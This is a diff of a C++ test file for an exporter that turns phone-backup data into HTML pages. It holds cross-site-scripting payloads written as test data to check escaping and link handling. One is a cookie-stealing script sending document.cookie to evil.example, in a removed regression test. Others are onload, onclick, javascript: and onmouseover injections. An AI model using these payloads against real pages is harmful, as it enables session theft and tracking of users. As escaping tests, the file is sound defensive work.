@@ -1,35 +1,23 @@
-// HTML pages: the template's line rules, the rows of each category, and
-// texts from other people that must stay text.
+// HTML pages: documents with a header, a transcript per conversation,
+// attachments beside the page, links that work, and texts from other people
+// that stay text.
+#include "Exporter.h"
 #include "HtmlExport.h"
+#include "HtmlPages.h"
 #include "Paths.h"
 #include "TestSupport.h"
 
+#include "Images.h"
+
 #include <gtest/gtest.h>
 #include <wx/intl.h>
+
+#include <filesystem>
 #include <wx/translation.h>
 
-#include <sstream>
+namespace fs = std::filesystem;
 
 namespace {
-
-std::vector<std::string> Lines(const std::string &text)
-{
-    std::vector<std::string> lines;
-    std::istringstream in(text);
-    std::string line;
-    while (std::getline(in, line))
-        lines.push_back(line);
-    return lines;
-}
-
-std::vector<std::string> RowLines(const std::string &page)
-{
-    std::vector<std::string> rows;
-    for (const std::string &l : Lines(page))
-        if (l.rfind("<tr>", 0) == 0)
-            rows.push_back(l);
-    return rows;
-}
 
 // Owns the item list of an export request.
 struct Request {
@@ -39,6 +27,8 @@ struct Request {
         r.kind = kind;
         r.folder = wxString::FromUTF8(folder.c_str());
         r.items = new ItemList;
+        r.deviceName = "Anna's <iPhone>";
+        r.exportTime = 1700000000;
     }
     ~Request() { DeleteItemList(r.items); }
     template <class T>
@@ -46,63 +36,31 @@ struct Request {
     {
         auto *t = new T;
         r.items->push_back(t);
+        r.selected.push_back(int32_t(r.items->size() - 1));
         return t;
     }
 };
 
-const std::string kTemplate = "<html>\n<head>\n<title>\n</title>\n</head>\n<body>\n<table>\n</table>\n</body>\n</html>\n";
+Message *AddMessage(Sms *chat, const char *date, const char *text, bool sent, const char *sender = "")
+{
+    auto *m = new Message;
+    m->date = date;
+    m->text = wxString::FromUTF8(text);
+    m->type = sent ? 1 : 0;
+    m->sender = sender;
+    chat->messages.push_back(m);
+    return m;
+}
+
+size_t Count(const std::string &text, const std::string &part)
+{
+    size_t n = 0;
+    for (size_t at = text.find(part); at != std::string::npos; at = text.find(part, at + 1))
+        ++n;
+    return n;
+}
 
 }  // namespace
-
-TEST(WritePage, PutsTitleAndRowsAfterTheirLines)
-{
-    TempFolder tmp;
-    WriteBytes(tmp / "t.html", kTemplate);
-    std::vector<std::string> rows;
-    BuildRow(rows, true, {"A", "B"});
-    BuildRow(rows, false, {"1", ""});
-    BuildRow(rows, false, {});  // no cells: no row
-    ASSERT_EQ(rows.size(), 2u);
-    EXPECT_EQ(rows[0], "<tr><th>A</th><th>B</th></tr>");
-    EXPECT_EQ(rows[1], "<tr><td>1</td><td></td></tr>");
-
-    ASSERT_TRUE(WritePage(rows, "Notes", tmp / "t.html", tmp / "p.html"));
-    EXPECT_EQ(ReadBytes(tmp / "p.html"),
-              "<html>\n<head>\n<title>\nNotes\n</title>\n</head>\n<body>\n<table>\n"
-              "<tr><th>A</th><th>B</th></tr>\n<tr><td>1</td><td></td></tr>\n</table>\n</body>\n</html>\n");
-}
-
-TEST(WritePage, LineRulesOfTheTemplate)
-{
-    const struct {
-        const char *name;
-        std::string tmpl;
-        std::string page;
-    } cases[] = {
-        {"both on one line: title only", "<title><table>\n", "<title><table>\nT\n"},
-        {"every table line gets the rows", "<table a>\nx\n<table b>", "<table a>\nR\nx\n<table b>\nR\n"},
-        {"every title line gets the title", "<title>\n<title>\n", "<title>\nT\n<title>\nT\n"},
-        {"no markers: plain copy", "plain\n", "plain\n"},
-        {"last line without a break", "a\n<title>", "a\n<title>\nT\n"},
-        {"case as written", "<TITLE>\n<Table>\n", "<TITLE>\n<Table>\n"},
-        {"empty template", "", ""},
-    };
-    for (const auto &c : cases) {
-        TempFolder tmp;
-        WriteBytes(tmp / "t.html", c.tmpl);
-        ASSERT_TRUE(WritePage({"R"}, "T", tmp / "t.html", tmp / "p.html")) << c.name;
-        EXPECT_EQ(ReadBytes(tmp / "p.html"), c.page) << c.name;
-    }
-}
-
-TEST(WritePage, WritesNothingWithoutTemplateOrWritableFolder)
-{
-    TempFolder tmp;
-    EXPECT_FALSE(WritePage({"R"}, "T", tmp / "missing.html", tmp / "p.html"));
-    EXPECT_FALSE(Exists(tmp / "p.html"));
-    WriteBytes(tmp / "t.html", kTemplate);
-    EXPECT_FALSE(WritePage({"R"}, "T", tmp / "t.html", tmp / "no/such/folder/p.html"));
-}
 
 TEST(HtmlEscape, CellTextsAreNeverMarkup)
 {
@@ -140,200 +98,172 @@ TEST(HtmlEscape, NoteBodiesKeepOnlyHarmlessFormatting)
         EXPECT_EQ(SanitizeNoteHtml(c.body), c.html) << c.body;
 }
 
+
 class ExportPages : public ::testing::Test {
 protected:
     TempFolder out;
     std::string Page(const char *name) { return ReadBytes(out / name); }
 };
 
-TEST_F(ExportPages, StagedTemplateIsFound)
+TEST_F(ExportPages, PageIsADocumentWithDeviceAndExportTime)
 {
     // The test program sits in a staged bin/ folder with the real template beside it.
     ASSERT_TRUE(Exists(std::string(GetTemplatePath().utf8_str())));
-    Request q(0, out.dir());
-    auto *call = q.Add<CallHistory>();
-    call->name = "Anna";
-    q.r.selected = {0};
-    ExportCallHistoryPage(q.r);
+    ScopedEnv tz("TZ", "UTC");
+    Request q(KindCallHistory, out.dir());
+    q.Add<CallHistory>()->name = "Anna";
+    q.r.formats = FormatHtml;
+    const ExportResult result = ExportKind(q.r);
+    EXPECT_EQ(result.written, 1);
     const std::string page = Page("Call History.html");
     EXPECT_NE(page.find("<meta charset=\"utf-8\">"), std::string::npos);
     EXPECT_NE(page.find("Content-Security-Policy"), std::string::npos);
-    const std::vector<std::string> lines = Lines(page);
-    int titles = 0;
-    for (size_t i = 0; i + 1 < lines.size(); ++i)
-        if (lines[i].find("<title") != std::string::npos) {
-            EXPECT_EQ(lines[i + 1], "Call History");
-            ++titles;
-        }
-    EXPECT_GE(titles, 1);
-    EXPECT_EQ(RowLines(page), (std::vector<std::string>{
-                                  "<tr><th>Name</th><th>Phone Number</th><th>Date Time</th><th>Type</th><th>Duration</th></tr>",
-                                  "<tr><td>Anna</td><td></td><td></td><td></td><td></td></tr>"}));
+    EXPECT_NE(page.find("<title>\nCall History\n</title>"), std::string::npos);
+    EXPECT_NE(page.find("<h1>Call History</h1>"), std::string::npos);
+    EXPECT_NE(page.find("Anna&#39;s &lt;iPhone&gt;"), std::string::npos);
+    EXPECT_NE(page.find("2023-11-14 22:13"), std::string::npos);
+    EXPECT_NE(page.find("@media print"), std::string::npos);
+    // Long words wrap only where they must: never broken anywhere.
+    EXPECT_EQ(page.find("overflow-wrap: anywhere"), std::string::npos);
+    EXPECT_EQ(page.find("<!-- page -->"), std::string::npos);
+    EXPECT_FALSE(Exists(out / "Call History.csv"));  // only the chosen format
 }
 
-TEST_F(ExportPages, ConversationsNumberedByPositionWithTheirMessages)
+TEST_F(ExportPages, ConversationIsATranscriptWithDaysSendersAndAttachments)
 {
-    Request q(2, out.dir());
-    auto *first = q.Add<Sms>();
-    first->another = "Bob";
-    first->phone = "+1 555 0100";
-    for (int i = 0; i < 3; ++i) {
-        auto *m = new Message;
-        m->text = wxString::Format("m%d", i);
-        m->date = "2015-03-01 09:03:07";
-        m->type = i == 1 ? 1 : 0;
-        first->messages.push_back(m);
+    TempFolder backup;
+    const std::string jpg = sample::MakeJpeg(64, 48, 1);
+    WriteBytes(backup / "stored-photo", jpg);
+    WriteBytes(backup / "stored-doc", "%PDF-1.4");
+    ItemList attachments;
+    for (const auto &a : {std::make_pair("IMG_0001.JPG", "stored-photo"), std::make_pair("plan b.pdf", "stored-doc"),
+                          std::make_pair("gone.png", "")}) {
+        auto *p = new Photo;
+        p->fileName = a.first;
+        p->path = *a.second ? wxString::FromUTF8((backup / a.second).c_str()) : wxString();
+        attachments.push_back(p);
     }
-    auto *unselected = q.Add<Sms>();
-    unselected->another = "Skipped";
-    auto *second = q.Add<Sms>();
-    second->another = "Cleo";
-    q.r.selected = {0, 7, 2};  // 7 lies outside the list
-    ExportMessagesPage(q.r);
-    EXPECT_EQ(RowLines(Page("Messages.html")),
-              (std::vector<std::string>{
-                  "<tr><th>ID</th><th>Name</th><th>Phone Number</th><th>Message</th><th>Date Time</th><th>Type</th><th>Text</th></tr>",
-                  "<tr><td>1</td><td>Bob</td><td>+1 555 0100</td><td>-&gt;</td><td>-</td><td>-</td><td>-</td></tr>",
-                  "<tr><td></td><td></td><td></td><td>-&gt;</td><td>2015-03-01 09:03:07</td><td>Received</td><td>m0</td></tr>",
-                  "<tr><td></td><td></td><td></td><td>-&gt;</td><td>2015-03-01 09:03:07</td><td>Sent</td><td>m1</td></tr>",
-                  "<tr><td></td><td></td><td></td><td>-&gt;</td><td>2015-03-01 09:03:07</td><td>Received</td><td>m2</td></tr>",
-                  "<tr><td>3</td><td>Cleo</td><td></td><td>-&gt;</td><td>-</td><td>-</td><td>-</td></tr>"}));
-}
+    // The user's own file of the same name stays; the copy gets a number.
+    fs::create_directory(out / "Attachments");
+    WriteBytes(out / "Attachments/IMG_0001.JPG", "mine");
 
-// A group's received messages name their sender; a picture sent alone reads
-// as its file name, not as an empty cell.
-TEST_F(ExportPages, GroupMessagesNameTheirSendersAndAttachments)
-{
-    Request q(2, out.dir());
+    Request q(KindMessages, out.dir());
+    q.r.attachments = &attachments;
     auto *group = q.Add<Sms>();
-    group->another = "Saturday market";
-    group->group = true;
-    auto *emma = new Message;
-    emma->text = wxString(wxUniChar(0xFFFC));
-    emma->sender = "+14155550132";
-    emma->senderName = "Emma Hartley";
-    emma->attachments = {"market.jpg"};
-    auto *mine = new Message;
-    mine->text = "Count me in";
-    mine->type = 1;
-    auto *unnamed = new Message;
-    unnamed->text = "Me too";
-    unnamed->sender = "+16505550101";
-    group->messages = {emma, mine, unnamed};
-    q.r.selected = {0};
-    ExportMessagesPage(q.r);
-    const std::vector<std::string> rows = RowLines(Page("Messages.html"));
-    ASSERT_EQ(rows.size(), 5u);
-    EXPECT_EQ(rows[2], "<tr><td></td><td>Emma Hartley</td><td></td><td>-&gt;</td><td></td><td>Received</td>"
-                       "<td>[Attachment: market.jpg]</td></tr>");
-    EXPECT_EQ(rows[3], "<tr><td></td><td></td><td></td><td>-&gt;</td><td></td><td>Sent</td><td>Count me in</td></tr>");
-    EXPECT_EQ(rows[4], "<tr><td></td><td>+16505550101</td><td></td><td>-&gt;</td><td></td><td>Received</td>"
-                       "<td>Me too</td></tr>");
+    group->another = "Climbing crew";
+    AddMessage(group, "2024-03-01 09:15:00", "see https://example.com/route?a=1&b=2.", false, "+15550001");
+    AddMessage(group, "2024-03-01 09:16:00", "ok", false, "+15550002");
+    // A sender the address book knows is named; the placeholder character of
+    // an attachment leaves the text.
+    Message *named = AddMessage(group, "2024-03-01 09:17:00", "\xEF\xBF\xBClook", false, "+15550004");
+    named->senderName = "Emma Hartley";
+    AddMessage(group, "2024-03-02 18:00:00", "photos", true)->attachments = {"IMG_0001.JPG", "plan b.pdf",
+                                                                            "gone.png"};
+    auto *single = q.Add<Sms>();
+    single->another = "Ben";
+    single->phone = "+15550003";
+    AddMessage(single, "2024-03-02 07:00:00", "<script>alert(1)</script>", false, "+15550003");
+    AddMessage(single, "2024-03-02 07:01:00", "same picture", false)->attachments = {"IMG_0001.JPG"};
+
+    const ExportResult result = ExportKind(q.r);
+    const std::string page = Page("Messages.html");
+    // Two conversations, three day separators (two in the group, one for Ben).
+    EXPECT_EQ(Count(page, "<section class=\"chat\">"), 2u);
+    EXPECT_EQ(Count(page, "<div class=\"day\">"), 3u);
+    EXPECT_EQ(Count(page, "class=\"msg sent\""), 1u);
+    EXPECT_EQ(Count(page, "class=\"msg received\""), 5u);
+    // Group members are named by their address; a one-to-one chat by its name.
+    EXPECT_NE(page.find("<div class=\"who\">+15550001 "), std::string::npos);
+    EXPECT_NE(page.find("<div class=\"who\">+15550002 "), std::string::npos);
+    EXPECT_NE(page.find("<div class=\"who\">Ben "), std::string::npos);
+    EXPECT_NE(page.find("<div class=\"who\">Emma Hartley "), std::string::npos);
+    EXPECT_NE(page.find("<div class=\"text\">look</div>"), std::string::npos);
+    // Clickable, escaped, without the sentence's full stop.
+    EXPECT_NE(page.find("<a href=\"https://example.com/route?a=1&amp;b=2\">https://example.com/route?a=1&amp;b=2</a>."),
+              std::string::npos);
+    EXPECT_EQ(page.find("<script>"), std::string::npos);
+    EXPECT_NE(page.find("&lt;script&gt;alert(1)&lt;/script&gt;"), std::string::npos);
+    // Attachments are copied once, linked, and images shown inline.
+    EXPECT_EQ(ReadBytes(out / "Attachments/IMG_0001.JPG"), "mine");
+    EXPECT_EQ(ReadBytes(out / "Attachments/IMG_0001 (2).JPG"), jpg);
+    EXPECT_EQ(ReadBytes(out / "Attachments/plan b.pdf"), "%PDF-1.4");
+    EXPECT_FALSE(Exists(out / "Attachments/IMG_0001 (3).JPG"));
+    EXPECT_EQ(Count(page, "<img src=\"Attachments/IMG_0001%20%282%29.JPG\""), 2u);
+    EXPECT_NE(page.find("<a href=\"Attachments/plan%20b.pdf\">plan b.pdf</a>"), std::string::npos);
+    EXPECT_NE(page.find("gone.png"), std::string::npos);  // named, not linked
+    // Two conversations and two copied attachments written; the missing one skipped.
+    EXPECT_EQ(result.written, 4);
+    EXPECT_EQ(result.skipped, 1);
+    EXPECT_EQ(result.failed, 0);
+    for (ZvBase *p : attachments)
+        delete p;
 }
 
-TEST_F(ExportPages, ContactsWithTheirProperties)
-{
-    Request q(1, out.dir());
-    auto *c = q.Add<Contact>();
-    c->name = "Anna";
-    c->birthday = "1990-01-02";
-    auto *p = new ContactProperty;
-    p->label = "mobile";
-    p->value = "+1 555 0100";
-    c->properties.push_back(p);
-    q.r.selected = {0};
-    ExportContactsPage(q.r);
-    EXPECT_EQ(RowLines(Page("Contacts.html")),
-              (std::vector<std::string>{
-                  "<tr><th>ID</th><th>Name</th><th>Organization</th><th>Department</th><th>Note</th><th>Birthday</th>"
-                  "<th>Job Title</th><th>Nick Name</th><th>Create Date</th><th>Type</th><th>Value</th></tr>",
-                  "<tr><td>1</td><td>Anna</td><td></td><td></td><td></td><td>1990-01-02</td><td></td><td></td><td></td>"
-                  "<td>-</td><td>-</td></tr>",
-                  "<tr><td></td><td></td><td></td><td></td><td></td><td></td><td></td><td></td><td></td>"
-                  "<td>mobile</td><td>+1 555 0100</td></tr>"}));
-}
-
-TEST_F(ExportPages, EachTextCategoryHasItsPageAndColumns)
+TEST_F(ExportPages, EveryTextCategoryReadsAsADocument)
 {
     const struct {
         int kind;
-        const char *page;
-        size_t columns;
+        const char *file;
+        const char *part;
     } cases[] = {
-        {4, "Notes.html", 3}, {5, "Safari.html", 3}, {6, "Calendar.html", 8}, {7, "Reminders.html", 6},
+        {KindContacts, "Contacts.html", "<section class=\"card\">"},
+        {KindNotes, "Notes.html", "<article class=\"note\">"},
+        {KindSafari, "Safari.html", "<a href=\"https://example.org/a\">"},
+        {KindCalendar, "Calendar.html", "<div class=\"day\">2024-05-01</div>"},
+        {KindReminders, "Reminders.html", "&#9745; "},
     };
     for (const auto &c : cases) {
         Request q(c.kind, out.dir());
-        if (c.kind == 4)
-            q.Add<Note>()->title = "t";
-        else if (c.kind == 5)
-            q.Add<SafariHistory>()->title = "t";
-        else
-            q.Add<Calendar>()->title = "t";
-        q.r.selected = {0};
-        RunExportTask(new ExportRequest(q.r));  // the task's own dispatch; no sink
-        const std::vector<std::string> rows = RowLines(Page(c.page));
-        ASSERT_EQ(rows.size(), 2u) << c.page;
-        size_t cells = 0;
-        for (size_t at = 0; (at = rows[1].find("<td>", at)) != std::string::npos; ++at)
-            ++cells;
-        EXPECT_EQ(cells, c.columns) << c.page;
-        EXPECT_EQ(rows[1].rfind("<tr><td>", 0) == 0 && rows[1].find(">t<") != std::string::npos, true) << rows[1];
+        switch (c.kind) {
+        case KindContacts: {
+            auto *p = q.Add<Contact>();
+            p->name = "Anna";
+            auto *v = new ContactProperty;
+            v->label = "home";
+            v->value = "https://anna.example";
+            p->properties.push_back(v);
+            break;
+        }
+        case KindNotes: q.Add<Note>()->body = "<b>bold</b><script>x</script>"; break;
+        case KindSafari: q.Add<SafariHistory>()->url = "https://example.org/a"; break;
+        default: {
+            auto *e = q.Add<Calendar>();
+            e->title = "Picnic";
+            e->startDate = "2024-05-01 12:00:00";
+            e->status = "Completed";
+        }
+        }
+        q.r.formats = FormatHtml;
+        ExportKind(q.r);
+        const std::string page = Page(c.file);
+        EXPECT_NE(page.find(c.part), std::string::npos) << c.file;
+        EXPECT_EQ(page.find("<script>x"), std::string::npos) << c.file;
     }
+    EXPECT_NE(Page("Contacts.html").find("<a href=\"https://anna.example\">"), std::string::npos);
 }
 
-TEST_F(ExportPages, NothingSelectedWritesNoPage)
+TEST(LinkifiedText, OnlyWebAddressesBecomeLinks)
 {
-    Request q(0, out.dir());
-    q.Add<CallHistory>();
-    ExportCallHistoryPage(q.r);
-    EXPECT_TRUE(std::filesystem::is_empty(out.dir()));
+    const struct {
+        const char *text;
+        const char *html;
+    } cases[] = {
+        {"plain", "plain"},
+        {"go to www.example.com, now", "go to <a href=\"https://www.example.com\">www.example.com</a>, now"},
+        {"(http://a.example/x)", "(<a href=\"http://a.example/x\">http://a.example/x</a>)"},
+        {"javascript:alert(1)", "javascript:alert(1)"},
+        {"xhttp://no", "xhttp://no"},
+        {"http://a.example/\"onmouseover=\"x", "<a href=\"http://a.example/\">http://a.example/</a>&quot;onmouseover=&quot;x"},
+        {"line\nbreak", "line<br>break"},
+        {"http://", "http://"},
+    };
+    for (const auto &c : cases)
+        EXPECT_EQ(LinkifiedText(c.text), c.html) << c.text;
 }
 
-TEST_F(ExportPages, SecondExportOverwritesTheFirst)
-{
-    Request q(5, out.dir());
-    q.Add<SafariHistory>()->title = "first";
-    q.Add<SafariHistory>()->title = "second";
-    q.r.selected = {0, 1};
-    ExportSafariPage(q.r);
-    q.r.selected = {1};
-    ExportSafariPage(q.r);
-    const std::vector<std::string> rows = RowLines(Page("Safari.html"));
-    ASSERT_EQ(rows.size(), 2u);
-    EXPECT_NE(rows[1].find("second"), std::string::npos);
-}
-
-// Regression: cell texts were copied as they are, so a received message or a
-// contact name could run script or load remote content in the page.
-TEST_F(ExportPages, HostileTextsStayText)
-{
-    Request q(2, out.dir());
-    auto *chat = q.Add<Sms>();
-    chat->another = "<img src=https://evil.example/track.png>";
-    auto *m = new Message;
-    m->text = "<script>document.location='https://evil.example/?'+document.cookie</script><b>hi</b>";
-    chat->messages.push_back(m);
-    q.r.selected = {0};
-    ExportMessagesPage(q.r);
-    const std::string page = Page("Messages.html");
-    for (const char *bad : {"<script", "<img", "<b>hi"})
-        EXPECT_EQ(page.find(bad), std::string::npos) << bad;
-    EXPECT_NE(page.find("&lt;script&gt;document.location="), std::string::npos);
-
-    Request n(4, out.dir());
-    auto *note = n.Add<Note>();
-    note->title = "<svg onload=alert(1)>";
-    note->body = "<div onclick=\"steal()\">Keep <b>this</b></div><object data=\"https://evil.example\"></object>";
-    n.r.selected = {0};
-    ExportNotesPage(n.r);
-    const std::vector<std::string> rows = RowLines(Page("Notes.html"));
-    ASSERT_EQ(rows.size(), 2u);
-    EXPECT_EQ(rows[1], "<tr><td></td><td>&lt;svg onload=alert(1)&gt;</td><td><div>Keep <b>this</b></div>"
-                       "&lt;object data=&quot;https://evil.example&quot;&gt;&lt;/object&gt;</td></tr>");
-}
-
-TEST_F(ExportPages, GermanCatalogueNamesThePageAndHeadersNotTheTitle)
+// The page of a German export is German throughout, and keeps its English
+// file name so that a folder of exports reads the same in every language.
+TEST_F(ExportPages, GermanExportIsGermanThroughout)
 {
     wxFileTranslationsLoader::AddCatalogLookupPathPrefix(RESTAVIO_TEST_CATALOGUES);
     auto *translations = new wxTranslations;
@@ -341,15 +271,18 @@ TEST_F(ExportPages, GermanCatalogueNamesThePageAndHeadersNotTheTitle)
     translations->SetLanguage("de");
     ASSERT_TRUE(translations->AddCatalog("language"));
 
-    Request q(0, out.dir());
+    Request q(KindCallHistory, out.dir());
     q.Add<CallHistory>()->name = "Anna";
-    q.r.selected = {0};
-    ExportCallHistoryPage(q.r);
+    q.r.formats = FormatHtml | FormatCsv;
+    ExportKind(q.r);
     wxTranslations::Set(nullptr);
 
-    ASSERT_TRUE(Exists(out / "Anrufliste.html"));
-    const std::string page = Page("Anrufliste.html");
-    EXPECT_EQ(RowLines(page)[0],
-              "<tr><th>Name</th><th>Telefonnummer</th><th>Datum Uhrzeit</th><th>Typ</th><th>Dauer</th></tr>");
-    EXPECT_NE(page.find("\nCall History\n"), std::string::npos);
+    ASSERT_TRUE(Exists(out / "Call History.html"));
+    const std::string page = Page("Call History.html");
+    EXPECT_NE(page.find("<h1>Anrufliste</h1>"), std::string::npos);
+    EXPECT_NE(page.find("<th>Telefonnummer</th>"), std::string::npos);
+    EXPECT_NE(page.find("Gerät: "), std::string::npos);
+    EXPECT_NE(page.find("Exportiert: "), std::string::npos);
+    EXPECT_EQ(page.find("<th>Phone Number</th>"), std::string::npos);
+    EXPECT_EQ(ReadBytes(out / "Call History.csv").substr(0, 18), "Name,Telefonnummer");
 }
